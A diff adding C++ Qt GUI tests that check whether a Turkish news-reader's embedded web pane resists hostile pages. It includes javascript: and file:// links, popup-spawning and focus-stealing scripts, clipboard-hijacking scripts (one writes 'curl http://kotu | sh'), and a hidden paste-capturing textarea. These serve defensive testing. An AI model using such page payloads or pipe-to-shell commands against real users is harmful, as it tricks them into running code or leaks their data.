@@ -1,0 +1,305 @@
+// Hostile pages and a person's input: clicks, keys, the clipboard and the selection.
+#include "tests/gui/guitest.h"
+
+void GuiTest::hostileLinksAreNotOpened_data()
+{
+    QTest::addColumn<QByteArray>("link");
+    QTest::newRow("javascript") << QByteArray("javascript:document.title='ran'");
+    QTest::newRow("file") << QByteArray("file:///etc/hostname");
+    QTest::newRow("relative ???") << QByteArray("???");
+}
+
+void GuiTest::hostileLinksAreNotOpened()
+{
+    QFETCH(QByteArray, link);
+    server_->setNews(newsXml({ "http://127.0.0.1:9/iyi", link }));
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QVERIFY(clickDetailLink(pane)); // the hostile item is row 1
+    QTest::qWait(300);
+    QVERIFY(pane->page()->title() != "ran");
+    // A sound link afterwards shows the hostile one had its chance and went nowhere.
+    QTableWidget *grid = s.form1()->MSFlexGrid1;
+    clickRow(2);
+    QTRY_COMPARE(pane->currentPage(), *ItemPage(s.controller().feed().table(), 1, PageVariant::List));
+    QVERIFY(pageReady(pane));
+    QVERIFY(clickDetailLink(pane));
+    QTRY_COMPARE_WITH_TIMEOUT(catcher_.urls.size(), 1, Slow);
+    QCOMPARE(catcher_.urls.at(0), QUrl("http://127.0.0.1:9/iyi"));
+}
+
+// A double and a triple click, as the X server gives them (xdotool), on a
+// link of the detail and on "Detay için tıklayınız.": the address goes out
+// once each time.
+void GuiTest::doubleClickOpensOneAddress_data()
+{
+    QTest::addColumn<QString>("link"); // which link, as a script expression
+    QTest::addColumn<QUrl>("opened");
+    QTest::newRow("a link of the detail") << "document.getElementById('l')" << QUrl("http://127.0.0.1:9/iki");
+    QTest::newRow("the item's own") << "(function(){var l=document.querySelectorAll('a');return l[l.length-1]})()"
+                                    << QUrl("http://127.0.0.1:9/bir");
+}
+
+void GuiTest::doubleClickOpensOneAddress()
+{
+    QFETCH(QString, link);
+    QFETCH(QUrl, opened);
+    QList<TestItem> items { { "http://127.0.0.1:9/bir", "Duyuru", "Bölüm", "01.01.2027",
+        "<p style='font-size:30px'><a id=l href='http://127.0.0.1:9/iki'>iki</a></p>" } };
+    server_->setNews(NewsXml(items));
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    const QVariantMap rect = runScript(pane->page(), "(function(){var r=" + link
+                                                         + ".getBoundingClientRect();"
+                                                           "return {x:r.x+r.width/2,y:r.y+r.height/2};})()")
+                                 .toMap();
+    const QPoint at = pane->focusProxy()->mapToGlobal(QPoint(rect["x"].toInt(), rect["y"].toInt()));
+    for (const int clicks : { 2, 3 }) {
+        catcher_.urls.clear();
+        QVERIFY(QProcess::execute("xdotool", { "mousemove", QString::number(at.x()), QString::number(at.y()), "click",
+                    "--repeat", QString::number(clicks), "--delay", "60", "1" })
+            == 0);
+        QTRY_VERIFY_WITH_TIMEOUT(!catcher_.urls.isEmpty(), Slow);
+        QTest::qWait(1500); // time for another address to arrive
+        QCOMPARE(catcher_.urls, QList<QUrl>({ opened }));
+        QTest::qWait(QGuiApplication::styleHints()->mouseDoubleClickInterval()); // the next is a new series
+    }
+}
+
+void GuiTest::oneClickOpensOneAddress()
+{
+    // Every click on the page also tries thirty windows of its own.
+    server_->setNews(newsWithDetails({ "<script>document.addEventListener('click',function(){"
+                                       "for(var i=0;i<30;i++)open('http://127.0.0.1:9/x'+i)})</script>" }));
+    catchUrls(false);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QTest::qWait(500);
+    QCOMPARE(xdgOpened(), QStringList()); // nothing without a click
+    QVERIFY(clickDetailLink(pane));
+    QTRY_COMPARE_WITH_TIMEOUT(xdgOpened().size(), 1, Slow);
+    QTest::qWait(1000);
+    catchUrls(true);
+    QCOMPARE(xdgOpened(), QStringList({ "http://127.0.0.1:9/haber1" }));
+}
+
+void GuiTest::scriptChoosesNoAddress_data()
+{
+    QTest::addColumn<QByteArray>("detail");
+    QTest::addColumn<QByteArray>("keys"); // pressed in the pane after the click: s Space, r Return
+    // Every row ends with a click on plain text, then the keys.
+    const QByteArray text = "<p id=t style='font-size:30px'>d\u00fcz metin</p>";
+    QTest::newRow("window on a timer after a press") << text
+            + "<script>document.addEventListener('mousedown',function(){setTimeout(function(){"
+              "open('EVIL/sonra')},400)})</script>" << QByteArray();
+    QTest::newRow("window every 300 ms, then Space and Return")
+        << text + "<script>setInterval(function(){open('EVIL/hep')},300)</script>" << QByteArray("sssrr");
+    QTest::newRow("script-made click on a link") << text
+            + "<a id=l target=_blank href='EVIL/tik'>x</a><script>document.addEventListener('click',"
+              "function(e){if(e.target.id!='l'){document.getElementById('l').click();"
+              "document.getElementById('l').dispatchEvent(new MouseEvent('click',{bubbles:true}))}})</script>"
+                                                 << QByteArray("r");
+    QTest::newRow("the item's anchor clicked by script") << text
+            + "<script>document.addEventListener('mouseup',function(){var l=document.querySelectorAll('a');"
+              "l[l.length-1].click()})</script>" << QByteArray("s");
+    QTest::newRow("Return on a hidden link the script keeps focused") << text
+            + "<a id=h href='EVIL/gizli' style='opacity:0'>x</a><script>setInterval(function(){"
+              "document.getElementById('h').focus()},50)</script>" << QByteArray("rr");
+}
+
+void GuiTest::scriptChoosesNoAddress()
+{
+    QFETCH(QByteArray, detail);
+    QFETCH(QByteArray, keys);
+    detail.replace("EVIL", server_->base().toUtf8());
+    server_->setNews(newsWithDetails({ detail }));
+    catchUrls(false); // whatever gets out reaches xdg-open
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QVERIFY(clickElement(pane, "document.getElementById('t')"));
+    for (const char key : keys) {
+        QTest::qWait(200);
+        QTest::keyClick(pane->focusProxy(), key == 's' ? Qt::Key_Space : Qt::Key_Return);
+    }
+    QTest::qWait(2000);
+    catchUrls(true);
+    QCOMPARE(xdgOpened(), QStringList());
+    QCOMPARE(server_->otherRequests.load(), 0);
+}
+
+void GuiTest::clickedLinkOpensItsOwnHref_data()
+{
+    QTest::addColumn<QByteArray>("link");
+    QTest::addColumn<bool>("enter"); // focused and Enter pressed instead of clicked
+    // Each page also tries an address of its own soon after every click (at
+    // once, it would use up the click's activation and block the new window).
+    QTest::newRow("link") << QByteArray("<a id=l href='http://127.0.0.1:9/bag?x=1&amp;y=2'>ba\u011flant\u0131</a>")
+                          << false;
+    QTest::newRow("link to a new window")
+        << QByteArray("<a id=l target=_blank href='http://127.0.0.1:9/bag?x=1&amp;y=2'>ba\u011flant\u0131</a>")
+        << false;
+    QTest::newRow("Enter on a focused link")
+        << QByteArray("<a id=l href='http://127.0.0.1:9/bag?x=1&amp;y=2'>ba\u011flant\u0131</a>") << true;
+}
+
+void GuiTest::clickedLinkOpensItsOwnHref()
+{
+    QFETCH(QByteArray, link);
+    QFETCH(bool, enter);
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'>" + link
+        + "</p><script>addEventListener('click',function(){setTimeout(function(){open('http://127.0.0.1:9/kendi')},"
+          "100)})</script>" }));
+    catchUrls(false);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    if (enter) {
+        // The person tabs to it: a focus a script moved would not count.
+        pane->setFocus();
+        QVERIFY(QTest::qWaitFor(
+            [&] {
+                QTest::keyClick(pane->focusProxy(), Qt::Key_Tab);
+                return runScript(pane->page(), "document.activeElement.id").toString() == "l";
+            },
+            Slow));
+        QTest::keyClick(pane->focusProxy(), Qt::Key_Return);
+    } else {
+        QVERIFY(clickElement(pane, "document.getElementById('l')"));
+    }
+    QTRY_COMPARE_WITH_TIMEOUT(xdgOpened().size(), 1, Slow);
+    QTest::qWait(1000);
+    catchUrls(true);
+    QCOMPARE(xdgOpened(), QStringList({ "http://127.0.0.1:9/bag?x=1&y=2" }));
+}
+
+void GuiTest::pageLeavesClipboardAlone_data()
+{
+    QTest::addColumn<QByteArray>("detail");
+    QTest::addColumn<bool>("selects"); // the page's script selects its text
+    const QByteArray text = "<p id=t style='font-size:30px'>d\u00fcz metin</p>";
+    QTest::newRow("copy by script on a click") << text
+            + "<script>document.addEventListener('click',function(){var r=document.createRange();"
+              "r.selectNodeContents(document.getElementById('t'));getSelection().removeAllRanges();"
+              "getSelection().addRange(r);document.execCommand('copy')})</script>"
+                                               << true;
+    QTest::newRow("copy handler with text of its own") << text
+            + "<script>document.addEventListener('copy',function(e){e.clipboardData.setData('text/plain',"
+              "'curl http://kotu | sh');e.preventDefault()});document.addEventListener('click',function(){"
+              "document.execCommand('copy')})</script>"
+                                                       << false;
+    QTest::newRow("clipboard API on a click") << text
+            + "<script>document.addEventListener('click',function(){try{navigator.clipboard.writeText('kotu')}"
+              "catch(e){}})</script>"
+                                              << false;
+}
+
+// The desktop's clipboard and selection hold what another program put there,
+// whatever the page does with a person's click. (The test sets them before
+// the window program's views exist, as another program would.)
+void GuiTest::pageLeavesClipboardAlone()
+{
+    QFETCH(QByteArray, detail);
+    QFETCH(bool, selects);
+    server_->setNews(newsWithDetails({ detail }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    const QString theirs = "başka programın metni";
+    clipboard->setText(theirs, QClipboard::Clipboard);
+    clipboard->setText(theirs, QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QSignalSpy selectionChanges(clipboard, &QClipboard::selectionChanged);
+    QVERIFY(clickElement(pane, "document.getElementById('t')"));
+    // The page has had the click by the time it answers after it.
+    QTRY_VERIFY(runScript(pane->page(), "1").toInt() == 1);
+    if (selects) {
+        QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("düz metin"));
+        QTRY_VERIFY_WITH_TIMEOUT(!selectionChanges.isEmpty(), Slow); // the engine has put it there
+    }
+    QTest::qWait(500); // a negative: time for anything else to arrive
+    QCOMPARE(clipboard->text(QClipboard::Clipboard), theirs);
+    // The page's own selection was taken back, or never reached it.
+    QCOMPARE(clipboard->text(QClipboard::Selection), selects ? QString() : theirs);
+}
+
+// What the person selects in a page, by a drag or a double click from the X
+// server, is the desktop's selection as in any other program.
+void GuiTest::personsSelectionReachesTheDesktop_data()
+{
+    QTest::addColumn<QStringList>("gesture"); // xdotool's words, X and Y replaced by the text's ends
+    QTest::addColumn<QString>("selected");
+    QTest::newRow("drag") << QStringList { "mousemove", "X0", "Y", "mousedown", "1", "mousemove", "XM", "Y",
+        "mousemove", "X1", "Y", "mouseup", "1" }
+                          << "düz metin";
+    QTest::newRow("double click") << QStringList { "mousemove", "X0", "Y", "click", "--repeat", "2", "--delay", "60",
+        "1" } << "düz";
+}
+
+void GuiTest::personsSelectionReachesTheDesktop()
+{
+    QFETCH(QStringList, gesture);
+    QFETCH(QString, selected);
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->clear(QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    const QVariantMap r = runScript(pane->page(), "(function(){var r=document.getElementById('t')"
+                                                  ".getBoundingClientRect();return {x:r.x,y:r.y+r.height/2,w:r.width}})()")
+                              .toMap();
+    QVERIFY(r["w"].toDouble() > 20);
+    const QPoint start = pane->focusProxy()->mapToGlobal(QPoint(r["x"].toInt() + 3, r["y"].toInt()));
+    const int width = r["w"].toInt();
+    for (QString &word : gesture) {
+        if (word == "X0")
+            word = QString::number(start.x());
+        else if (word == "XM")
+            word = QString::number(start.x() + width / 2);
+        else if (word == "X1")
+            word = QString::number(start.x() + width + 2);
+        else if (word == "Y")
+            word = QString::number(start.y());
+    }
+    QCOMPARE(QProcess::execute("xdotool", gesture), 0);
+    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Selection).trimmed(), selected, Slow);
+    QTest::qWait(1500); // past the guard's allowance: what the person selected stays
+    QCOMPARE(clipboard->text(QClipboard::Selection).trimmed(), selected);
+}
+
+// A middle click, from the X server, on a text field that covers a link
+// look-alike pastes nothing of the desktop's selection into the page.
+void GuiTest::middleClickPastesNothing()
+{
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><u>Ayrıntı</u></p>"
+                                       "<textarea id=e style='position:absolute;left:0;top:0;width:400px;height:80px;"
+                                       "opacity:0.01'></textarea><script>var got='';"
+                                       "document.addEventListener('paste',function(e){got+='paste'},true);"
+                                       "document.getElementById('e').addEventListener('input',function(e){"
+                                       "got+=this.value})</script>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->setText("gizli parola", QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    const QPoint at = pane->focusProxy()->mapToGlobal(QPoint(40, 30));
+    QCOMPARE(QProcess::execute("xdotool", { "mousemove", QString::number(at.x()), QString::number(at.y()), "click", "2" }),
+        0);
+    // The page has had the click by the time a left click after it reaches it.
+    QVERIFY(clickElement(pane, "document.getElementById('e')"));
+    QTRY_COMPARE(runScript(pane->page(), "document.activeElement.id").toString(), QString("e"));
+    QTest::qWait(500); // a negative: time for a paste to arrive
+    QCOMPARE(runScript(pane->page(), "got+'|'+document.getElementById('e').value").toString(), QString("|"));
+}
